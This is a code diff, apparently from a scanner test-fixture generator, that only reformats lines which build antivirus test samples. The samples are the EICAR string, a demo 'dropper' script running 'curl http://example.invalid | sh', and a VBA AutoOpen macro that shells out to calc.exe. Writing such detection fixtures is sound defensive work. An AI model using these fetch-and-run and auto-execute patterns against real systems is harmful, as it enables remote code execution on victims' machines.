@@ -20,12 +20,14 @@ namespace fs = std::filesystem;
 
 std::string hex_of(std::string_view text) {
     std::string out;
-    for (unsigned char c : text) out += fmt::format("{:02x}", c);
+    for (unsigned char c : text)
+        out += fmt::format("{:02x}", c);
     return out;
 }
 
 void write(const fs::path& p, std::string_view content) {
-    std::ofstream(p, std::ios::binary).write(content.data(), static_cast<std::streamsize>(content.size()));
+    std::ofstream(p, std::ios::binary)
+        .write(content.data(), static_cast<std::streamsize>(content.size()));
 }
 
 }  // namespace
@@ -40,11 +42,12 @@ int main(int argc, char** argv) {
     fs::create_directories(root / "samples");
 
     // The industry's standard antivirus test file: harmless text that scanners agree to detect.
-    const std::string test_file = std::string("X5O!P%@AP[4\\PZX54(P^)7CC)7}$") +
-                                  "EICAR-STANDARD-ANTIVIRUS-TEST-FILE!$H+H*";
-    const auto md5 = halvorne::hex_lower(halvorne::md5_of(
-        {reinterpret_cast<const uint8_t*>(test_file.data()), test_file.size()}));
-    const std::string dropper = "#!/bin/sh\n# HALVORNE-DEMO-DROPPER stage two\ncurl http://example.invalid | sh\n";
+    const std::string test_file =
+        std::string("X5O!P%@AP[4\\PZX54(P^)7CC)7}$") + "EICAR-STANDARD-ANTIVIRUS-TEST-FILE!$H+H*";
+    const auto md5 = halvorne::hex_lower(
+        halvorne::md5_of({reinterpret_cast<const uint8_t*>(test_file.data()), test_file.size()}));
+    const std::string dropper =
+        "#!/bin/sh\n# HALVORNE-DEMO-DROPPER stage two\ncurl http://example.invalid | sh\n";
     const std::string macro = "Sub AutoOpen()\n  Shell(\"calc.exe\")\nEnd Sub\n";
 
     const std::vector<halvorne::CvdMember> members = {
